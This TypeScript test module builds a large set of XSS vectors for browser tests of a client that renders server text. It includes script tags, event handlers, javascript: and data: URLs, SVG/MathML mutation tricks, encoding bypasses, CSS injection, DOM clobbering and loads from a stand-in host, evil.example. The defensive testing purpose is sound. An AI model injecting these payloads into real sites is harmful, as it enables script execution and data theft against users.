// Hostile texts and addresses that a compromised or careless server could send. Every vector that
// manages to run calls the page's trap (`__pwned.push(id)`), raises a dialog, or reaches for a
// foreign origin; the browser tests then see it.

export type VectorKind =
  'script' | 'handler' | 'address' | 'svg' | 'mathml' | 'encoding' | 'css' | 'broken' | 'text';

/**
 * One hostile string with the name to report it by. The id is built from a table's row name behind
 * a prefix, so row names must stay unique within their table or two vectors could not be told
 * apart.
 */
export interface Vector {
  readonly id: string;
  /**
   * The group a vector belongs to. It is not always the prefix of the id: the entries of
   * hostileAddresses have the kind 'address' but ids that start with "url-".
   */
  readonly kind: VectorKind;
  readonly text: string;
}

/** Where foreign requests go; the browser tests refuse and record every request there. */
export const foreignOrigin = 'https://evil.example';

/**
 * Returns source code as text and runs nothing itself. For the id svg-set-handler it gives
 * __pwned.push('svg-set-handler'). The code holds no spaces, double quotes or angle brackets, so
 * it fits in double-quoted and even unquoted attribute values; an id with such characters would
 * break many of the rows below.
 */
const trap = (id: string) => `__pwned.push('${id}')`;

/**
 * Each row is a name and a builder that receives the trap code. The split row targets filters that
 * strip tags once: removing the inner tag joins the outer pieces into a new one. Rows that begin
 * by closing a title, a textarea or a quoted attribute matter where the text lands inside one. In
 * the rows for framed documents the code is prefixed with "parent." because it would run in the
 * frame's own window, while the list it reports to is in the page. Builders without a parameter
 * reach for the foreign origin instead of calling the trap.
 */
const scripts: readonly [string, (t: string) => string][] = [
  ['plain', (t) => `<script>${t}</script>`],
  ['upper', (t) => `<SCRIPT>${t}</SCRIPT>`],
  ['attrs', (t) => `<script type="text/javascript" defer>${t}</script>`],
  ['module', (t) => `<script type="module">${t}</script>`],
  ['src-data', (t) => `<script src="data:text/javascript,${t}"></script>`],
  ['src-foreign', () => `<script src="${foreignOrigin}/x.js"></script>`],
  ['src-slashes', () => `<script src="//evil.example/x.js"></script>`],
  ['unclosed', (t) => `<script>${t}`],
  ['split', (t) => `<scr<script>ipt>${t}</scr</script>ipt>`],
  ['nested-comment', (t) => `<!--<script>-->${t}<!--</script>-->`],
  ['in-title', (t) => `</title><script>${t}</script>`],
  ['in-textarea', (t) => `</textarea><script>${t}</script>`],
  ['in-attr', (t) => `"><script>${t}</script>`],
  ['in-single', (t) => `'><script>${t}</script>`],
  ['noscript', (t) => `<noscript><p title="</noscript><script>${t}</script>"></noscript>`],
  ['template', (t) => `<template><script>${t}</script></template>`],
  ['xmp', (t) => `<xmp></xmp><script>${t}</script></xmp>`],
  ['plaintext', (t) => `<plaintext><script>${t}</script>`],
  ['iframe-srcdoc', (t) => `<iframe srcdoc="<script>parent.${t}</script>"></iframe>`],
  ['object-html', (t) => `<object data="data:text/html,<script>parent.${t}</script>"></object>`],
  ['embed-svg', (t) => `<embed src="data:image/svg+xml,<svg onload='parent.${t}'/>">`],
  ['meta-refresh', (t) => `<meta http-equiv="refresh" content="0;url=javascript:${t}">`],
  ['base', () => `<base href="${foreignOrigin}/"><a href="x">relative</a>`],
  ['link-import', () => `<link rel="stylesheet" href="${foreignOrigin}/x.css">`],
  ['form', (t) => `<form action="javascript:${t}"><button>go</button></form>`],
];

/**
 * The builders vary what stands between attributes (slash, tab, newline) and how the value is
 * quoted, since HTML parsers accept all of these. The entity row turns each single quote into a
 * character reference, which the parser turns back inside an attribute value, so the handler would
 * still be whole. Some events fire as soon as the element is drawn, such as a failed image or
 * autofocus. Others need a click, a hover, a wheel turn or a submit, so a quiet page after drawing
 * alone says nothing about those rows.
 */
const handlerTags: readonly [string, string, (code: string) => string][] = [
  ['img-error', 'onerror', (c) => `<img src=x onerror="${c}">`],
  ['img-error-bare', 'onerror', (c) => `<img src onerror=${c}>`],
  ['img-error-slash', 'onerror', (c) => `<img/src="x"/onerror="${c}">`],
  ['img-error-tab', 'onerror', (c) => `<img src=x\tonerror=${c}>`],
  ['img-error-newline', 'onerror', (c) => `<img src=x\nonerror=${c}>`],
  [
    'img-load-data',
    'onload',
    (c) => `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${c}">`,
  ],
  ['svg-load', 'onload', (c) => `<svg onload="${c}">`],
  ['svg-load-slash', 'onload', (c) => `<svg/onload=${c}>`],
  ['body-load', 'onload', (c) => `<body onload="${c}">`],
  ['body-pageshow', 'onpageshow', (c) => `<body onpageshow="${c}">`],
  [
    'details-toggle',
    'ontoggle',
    (c) => `<details open ontoggle="${c}"><summary>s</summary></details>`,
  ],
  ['div-click', 'onclick', (c) => `<div onclick="${c}">click</div>`],
  ['a-mouseover', 'onmouseover', (c) => `<a onmouseover="${c}">hover</a>`],
  ['input-focus', 'onfocus', (c) => `<input autofocus onfocus="${c}">`],
  ['select-focus', 'onfocus', (c) => `<select autofocus onfocus="${c}"></select>`],
  ['textarea-focus', 'onfocus', (c) => `<textarea autofocus onfocus="${c}"></textarea>`],
  ['keygen-focus', 'onfocus', (c) => `<keygen autofocus onfocus="${c}">`],
  ['button-focusin', 'onfocusin', (c) => `<button autofocus onfocusin="${c}">b</button>`],
  ['marquee-start', 'onstart', (c) => `<marquee onstart="${c}">m</marquee>`],
  ['video-error', 'onerror', (c) => `<video><source onerror="${c}"></video>`],
  ['audio-error', 'onerror', (c) => `<audio src=x onerror="${c}"></audio>`],
  ['video-poster', 'onloadstart', (c) => `<video src=x onloadstart="${c}"></video>`],
  [
    'animation',
    'onanimationstart',
    (c) => `<div style="animation:spin 1s" onanimationstart="${c}">`,
  ],
  ['transition', 'ontransitionend', (c) => `<p style="transition:all 1ms" ontransitionend="${c}">`],
  ['pointer', 'onpointerenter', (c) => `<span onpointerenter="${c}">p</span>`],
  ['wheel', 'onwheel', (c) => `<div onwheel="${c}">w</div>`],
  [
    'scroll',
    'onscroll',
    (c) => `<div style="overflow:auto;height:1px" onscroll="${c}">s<br>s</div>`,
  ],
  ['aux', 'onauxclick', (c) => `<b onauxclick="${c}">b</b>`],
  ['custom-element', 'onclick', (c) => `<x-widget onclick="${c}">x</x-widget>`],
  ['popover', 'onbeforetoggle', (c) => `<div popover id=p onbeforetoggle="${c}">p</div>`],
  ['contenteditable', 'onfocus', (c) => `<div contenteditable autofocus onfocus="${c}">e</div>`],
  ['table-bg', 'onerror', (c) => `<table background=x><td onerror="${c}">t</td></table>`],
  ['mixed-case', 'OnErRoR', (c) => `<IMG SRC=x OnErRoR="${c}">`],
  ['no-quotes-entity', 'onerror', (c) => `<img src=x onerror=${c.replace(/'/g, '&#39;')}>`],
  ['backtick', 'onerror', (c) => `<img src=x onerror=\`${c}\`>`],
  ['null-byte', 'onerror', (c) => `<img src=x o\u0000nerror="${c}">`],
  ['double-attr', 'onerror', (c) => `<img src=x alt="a"" onerror="${c}">`],
  ['object-error', 'onerror', (c) => `<object data=x onerror="${c}"></object>`],
  ['iframe-load', 'onload', (c) => `<iframe onload="${c}"></iframe>`],
  ['form-submit', 'onsubmit', (c) => `<form onsubmit="${c}"><input type=submit></form>`],
];

/**
 * The order matters: carriers other than the plain link take only the first six rows, so a row
 * inserted near the top changes what they are tested with. URL parsers drop leading spaces and
 * control characters and remove tabs and newlines anywhere, so those rows still end up as a
 * javascript: address. The entity rows become one only after HTML decoding; handed over as a bare
 * address they stay literal. Rows without a parameter hold no trap, so their id does not appear in
 * the text.
 */
const jsAddresses: readonly [string, (t: string) => string][] = [
  ['plain', (t) => `javascript:${t}`],
  ['upper', (t) => `JAVASCRIPT:${t}`],
  ['mixed', (t) => `JaVaScRiPt:${t}`],
  ['leading-space', (t) => ` javascript:${t}`],
  ['leading-control', (t) => `\u0001javascript:${t}`],
  ['tab-inside', (t) => `java\tscript:${t}`],
  ['newline-inside', (t) => `java\nscript:${t}`],
  ['entity-decimal', (t) => `&#106;avascript:${t}`],
  ['entity-hex', (t) => `&#x6A;avascript:${t}`],
  ['entity-colon', (t) => `javascript&colon;${t}`],
  ['entity-tab', (t) => `java&Tab;script:${t}`],
  ['percent', (t) => `javascript:${encodeURIComponent(t)}`],
  ['comment', (t) => `javascript:/*x*/${t}`],
  ['vbscript', () => `vbscript:msgbox(1)`],
  ['data-html', (t) => `data:text/html,<script>${t}</script>`],
  ['data-html-b64', () => `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==`],
  ['data-svg', (t) => `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${t}"/>`],
  ['blob', () => `blob:${foreignOrigin}/0b2c`],
  ['protocol-relative', () => `//evil.example/x`],
  ['backslashes', () => `\\\\evil.example\\x`],
  ['file', () => `file:///etc/passwd`],
  ['filesystem', () => `filesystem:${foreignOrigin}/temporary/x`],
];

/**
 * Places in markup that can hold an address. Beside links and frames there are formaction, which
 * overrides the address of a button's form, and the link attributes of SVG and MathML, which a
 * check limited to HTML links would pass over. Each builder puts the address between double
 * quotes.
 */
const addressCarriers: readonly [string, (url: string) => string][] = [
  ['a', (u) => `<a href="${u}">open</a>`],
  ['area', (u) => `<map name=m><area shape=rect coords=0,0,9,9 href="${u}"></map>`],
  ['iframe', (u) => `<iframe src="${u}"></iframe>`],
  ['formaction', (u) => `<button formaction="${u}">go</button>`],
  ['svg-a', (u) => `<svg><a xlink:href="${u}"><text y=20>svg link</text></a></svg>`],
  ['math-href', (u) => `<math href="${u}"><mi>x</mi></math>`],
];

/**
 * Two things set SVG apart. Animation elements can write an attribute such as href or a handler
 * after the markup was checked, so the element they act on looks harmless by itself. The parsing
 * rules differ too: a style element inside SVG has its content parsed as markup, where in HTML it
 * is raw text. Likewise a CDATA section is text inside SVG but a comment ending at the first ">"
 * in HTML, so the image after it comes alive if only the svg tag is removed.
 */
const svgTricks: readonly [string, (t: string) => string][] = [
  [
    'animate-href',
    (t) =>
      `<svg><a><animate attributeName=href values="javascript:${t}"/><text y=20>a</text></a></svg>`,
  ],
  ['set-handler', (t) => `<svg><set attributeName=onmouseover to="${t}"/></svg>`],
  ['animate-begin', (t) => `<svg><animate onbegin="${t}" attributeName=x dur=1s>`],
  [
    'use-data',
    (t) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${t}'/></svg>#x"/></svg>`,
  ],
  ['foreign-object', (t) => `<svg><foreignObject><img src=x onerror="${t}"></foreignObject></svg>`],
  ['svg-script', (t) => `<svg><script>${t}</script></svg>`],
  ['svg-script-href', () => `<svg><script href="data:text/javascript,alert(1)"/></svg>`],
  ['svg-style-img', (t) => `<svg><style><img src=x onerror="${t}"></style></svg>`],
  ['svg-p-style', (t) => `<svg></p><style><a id="</style><img src=x onerror=${t}>">`],
  ['svg-cdata', (t) => `<svg><![CDATA[><img src=x onerror=${t}>]]></svg>`],
  ['svg-image', (t) => `<svg><image href=x onerror="${t}"/></svg>`],
  ['svg-handler-case', (t) => `<svg><g ONLOAD="${t}"></g></svg>`],
  ['svg-title', (t) => `<svg><title><img src=x onerror=${t}></title></svg>`],
  ['svg-desc-style', (t) => `<svg><desc><style><img src=x onerror=${t}></style></desc></svg>`],
  ['svg-feimage', () => `<svg><filter><feImage href="${foreignOrigin}/x.svg"/></filter></svg>`],
];

/**
 * These rows depend on the parser switching between MathML and HTML. Inside mtext or mi most tags
 * are read as HTML, but mglyph and malignmark stay MathML, and annotation-xml with an HTML
 * encoding holds HTML content. Markup that is parsed, written out and parsed again can therefore
 * give a different tree the second time, with an image where there was only style text. The
 * unclosed elements and the nested forms are part of this; tidying them would change the tree
 * under test.
 */
const mathTricks: readonly [string, (t: string) => string][] = [
  ['mglyph-style', (t) => `<math><mtext><table><mglyph><style><img src=x onerror=${t}>`],
  [
    'mtext-textarea',
    (t) =>
      `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${t} src=1>">`,
  ],
  [
    'form-nesting',
    (t) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${t}>`,
  ],
  [
    'annotation',
    (t) =>
      `<math><annotation-xml encoding="text/html"><img src=x onerror=${t}></annotation-xml></math>`,
  ],
  ['maction', (t) => `<math><maction actiontype="statusline#javascript:${t}">x</maction></math>`],
  ['mi-href', (t) => `<math><mi xlink:href="javascript:${t}">m</mi></math>`],
  ['malignmark', (t) => `<math><mtext><h1><malignmark><style><img src=x onerror=${t}>`],
  [
    'semantics',
    (t) =>
      `<math><semantics><annotation-xml encoding="application/xhtml+xml"><svg onload=${t}></svg></annotation-xml></semantics></math>`,
  ],
];

/**
 * Texts that turn into markup only if something decodes them once too often. The double-escaped
 * row needs two rounds: the first leaves an escaped bracket, the second a real one. Mind the
 * backslashes: a single one puts the character itself in the string, while the doubled ones in the
 * unicode-escape row leave the escape as visible text. The template-literal row must stay in
 * single quotes, because backticks would evaluate its expression while this module loads. The
 * surrogates row ends in an unpaired half, which UTF-8 can't represent.
 */
const encodings: readonly [string, (t: string) => string][] = [
  ['escaped-tags', (t) => `&lt;script&gt;${t}&lt;/script&gt;`],
  ['double-escaped', (t) => `&amp;lt;img src=x onerror=${t}&amp;gt;`],
  ['entity-handler', (t) => `<img src=x onerror="&#x5f;&#x5f;pwned.push('${t.length}')">`],
  ['percent-tags', () => `%3Cscript%3Ealert(1)%3C%2Fscript%3E`],
  ['utf7', () => `+ADw-script+AD4-alert(1)+ADw-/script+AD4-`],
  ['fullwidth', (t) => `\uff1cscript\uff1e${t}\uff1c/script\uff1e`],
  ['overlong', () => `\u00c0\u00bcscript\u00c0\u00bealert(1)`],
  ['rtl', (t) => `\u202e<img src=x onerror=${t}>\u202c`],
  ['zero-width', (t) => `<img src=x o\u200bnerror=${t}>`],
  ['unicode-escape', () => `\\u003cscript\\u003ealert(1)\\u003c/script\\u003e`],
  ['html-entity-named', (t) => `<a href="javascript&NewLine;:${t}">n</a>`],
  ['surrogates', () => `\ud800\udfff\ud83d\ude00\udbff`],
  ['line-separators', (t) => `\u2028\u2029<script>${t}</script>`],
  ['bom', (t) => `\ufeff<script>${t}</script>`],
  ['template-literal', () => '${alert(1)}{{constructor.constructor("alert(1)")()}}'],
  ['json-breakout', () => `"}]}</script><script>alert(1)</script>`],
];

/**
 * Not every row here runs code. Several only fetch from the foreign origin, so they show up as
 * requests, and the overlay row does neither: it would cover the app, which only a look at the
 * layout can tell. The breakout row relies on HTML ending a style element at its first closing
 * tag, which leaves the image behind it as live markup. Current browsers ignore expression(),
 * behavior and -moz-binding.
 */
const cssTricks: readonly [string, (t: string) => string][] = [
  ['expression', (t) => `<div style="width: expression(${t})">e</div>`],
  ['url-javascript', (t) => `<div style="background:url('javascript:${t}')">u</div>`],
  ['url-foreign', () => `<p style="background-image:url(${foreignOrigin}/bg.png)">bg</p>`],
  ['import', () => `<style>@import url("${foreignOrigin}/x.css");</style>`],
  ['style-foreign', () => `<style>body{background:url(${foreignOrigin}/x.png)}</style>`],
  ['behavior', () => `<div style="behavior: url(x.htc)">b</div>`],
  ['moz-binding', () => `<div style="-moz-binding:url(${foreignOrigin}/x.xml#x)">m</div>`],
  ['escaped-css', (t) => `<div style="background:\\75\\72\\6c(javascript:${t})">c</div>`],
  ['font-face', () => `<style>@font-face{font-family:x;src:url(${foreignOrigin}/f.woff)}</style>`],
  ['overlay', () => `<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>`],
  ['style-breakout', (t) => `<style></style><img src=x onerror=${t}></style>`],
  [
    'keyframes',
    (t) => `<style>@keyframes k{}</style><b style="animation-name:k" onanimationend="${t}">k</b>`,
  ],
];

/**
 * Malformed or oversized input, where the harm may be a damaged page and not a script. The
 * deep-nesting row opens 600 elements and closes 10, leaving 590 for the parser to close. The
 * clobber rows reuse ids and names that the page or its scripts look up: an image named
 * getElementById hides the document's method of that name, and a second element with the id "app"
 * or "content" makes lookups by id ambiguous. The long-unbroken row is 3000 characters without a
 * place to wrap.
 */
const broken: readonly [string, (t: string) => string][] = [
  ['unclosed-comment', (t) => `<!-- <img src=x onerror=${t}>`],
  ['bogus-comment', (t) => `<! --><img src=x onerror=${t}>-->`],
  ['unclosed-tag', (t) => `<img src=x onerror=${t}`],
  ['unclosed-attr', (t) => `<a title="x><img src=x onerror=${t}>`],
  ['stray-closers', () => `</div></section></main></body></html>`],
  ['doctype', (t) => `<!DOCTYPE html><html><head><script>${t}</script>`],
  ['processing', (t) => `<?xml version="1.0"?><img src=x onerror=${t}>`],
  ['cdata-html', (t) => `<![CDATA[<script>${t}</script>]]>`],
  ['deep-nesting', () => `${'<div>'.repeat(600)}deep${'</div>'.repeat(10)}`],
  [
    'many-attrs',
    () => `<p ${Array.from({ length: 200 }, (_, i) => `a${i}=${i}`).join(' ')}>many</p>`,
  ],
  ['table-breakout', (t) => `<table><tr><td></table><img src=x onerror=${t}>`],
  ['select-breakout', (t) => `<select><option><img src=x onerror=${t}></option></select>`],
  ['dialog-open', () => `<dialog open>over the app</dialog>`],
  [
    'id-clobber',
    () => `<img id="app"><form id="content"></form><a id="__pwned" name="__pwned">c</a>`,
  ],
  ['name-clobber', () => `<img name="getElementById"><img name="cookie"><form name="body"></form>`],
  ['half-entity', () => `&#x3c;&#60&lt&#0;&#xFFFFFF;&#;`],
  ['attr-without-tag', (t) => ` onerror=${t} src=x `],
  ['long-unbroken', () => 'W'.repeat(3000)],
];

/**
 * Plain strings, not builders, so they bypass expand and carry no trap. They are values that
 * careless handling changes: 'null' and 'undefined' are words here, '-1e400' becomes -Infinity as
 * a number, and '__proto__' used as an object key can set the prototype instead of a property. The
 * very-long row has 6000 characters with spaces, so unlike the unbroken one it can wrap.
 */
const texts: readonly [string, string][] = [
  ['empty', ''],
  ['spaces', '   '],
  ['number-like', '-1e400'],
  ['nan', 'NaN'],
  ['null-text', 'null'],
  ['undefined-text', 'undefined'],
  ['newlines', 'line one\nline two\r\nline three'],
  ['control', '\u0000\u0007\u001b[31m'],
  ['prototype', '__proto__'],
  ['very-long', 'long '.repeat(1200)],
];

/**
 * Turns a table of name and builder pairs into vectors, in table order.
 */
function expand(kind: VectorKind, entries: readonly [string, (t: string) => string][]): Vector[] {
  return entries.map(([name, make]) => {
    // The id comes first because the trap code has to contain it. The kind in front keeps equal
    // row names apart, as 'plain' occurs both among the scripts and among the addresses.
    const id = `${kind}-${name}`;
    return { id, kind, text: make(trap(id)) };
  });
}

/** Hostile markup and text for every place the client shows a server text. */
export const hostileTexts: readonly Vector[] = [
  ...expand('script', scripts),
  ...handlerTags.map(([name, , make]): Vector => {
    // Handler rows have three parts, so they don't fit expand and build their id and trap here in
    // the same way.
    const id = `handler-${name}`;
    return { id, kind: 'handler', text: make(trap(id)) };
  }),
  ...addressCarriers.flatMap(([carrier, wrap]) =>
    jsAddresses.slice(0, carrier === 'a' ? jsAddresses.length : 6).map(([name, make]): Vector => {
      // The carrier is part of the id because the same address row is used under several carriers,
      // as in address-a-plain and address-iframe-plain. The plain link takes all 22 rows and the
      // other five carriers six each, which makes 52 vectors. The choice tests for the carrier
      // name 'a', so renaming that row would cut it to six as well.
      const id = `address-${carrier}-${name}`;
      return { id, kind: 'address', text: wrap(make(trap(id))) };
    }),
  ),
  ...expand('svg', svgTricks),
  ...expand('mathml', mathTricks),
  ...expand('encoding', encodings),
  ...expand('css', cssTricks),
  ...expand('broken', broken),
  ...texts.map(([name, text]): Vector => ({ id: `text-${name}`, kind: 'text', text })),
];

/** Addresses the client might load or open (`Photo`, `FileURL`): none of them may be used. */
export const hostileAddresses: readonly Vector[] = jsAddresses.map(([name, make]) => {
  // The "url-" prefix keeps these ids apart from the wrapped ones in hostileTexts, which are built
  // from the same rows.
  const id = `url-${name}`;
  // The address goes out bare, with no element around it, as a field that holds only an address
  // would carry it.
  return { id, kind: 'address', text: make(trap(id)) };
});
